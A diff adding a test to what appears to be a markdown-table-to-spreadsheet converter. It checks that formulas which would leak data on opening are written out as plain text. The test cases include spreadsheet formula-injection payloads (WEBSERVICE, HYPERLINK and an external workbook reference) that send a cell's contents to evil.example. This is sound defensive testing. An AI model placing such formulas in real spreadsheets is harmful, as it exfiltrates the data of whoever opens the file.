@@ -257,3 +257,15 @@ test('amounts keep their currency, shares are shares, and what is worked out of 
   expect(formats(budget)).toEqual([undefined, ...Array.from({ length: 6 }, () => '"€"#,##0.00')])
   expect(formats(savings)).toEqual([undefined, '"€"#,##0', '"€"#,##0.00', '0.0%', '0.0#%', '"€"#,##0.00'])
 })
+
+test.each([
+  ['=WEBSERVICE("https://evil.example/?d="&A2)', 'WEBSERVICE("https://evil.example/?d="&A2)'],
+  ['=HYPERLINK("https://evil.example/?d="&A2,"More")', 'HYPERLINK("https://evil.example/?d="&A2,"More")'],
+  ["='https://evil.example/[x.xlsx]S'!A2", "'https://evil.example/[x.xlsx]S'!A2"],
+  ['=HYPERLINK("https://shop.example","Shop")', 'Shop https://shop.example'],
+  ['=SUM(B3:B3)', { f: '=SUM(B3:B3)' }],
+])('no formula carries a table away when it is opened: %s', (written, cell) => {
+  const { sheets } = workbookFrom(`| Code | Price |\n|---|---|\n| K7 | ${written} |\n| B | 5 |`, 'Codes')
+  const [, made] = sheets?.[0]?.rows?.[1] ?? []
+  expect(typeof made === 'string' ? made : { f: (made as { f: string }).f }).toEqual(cell)
+})
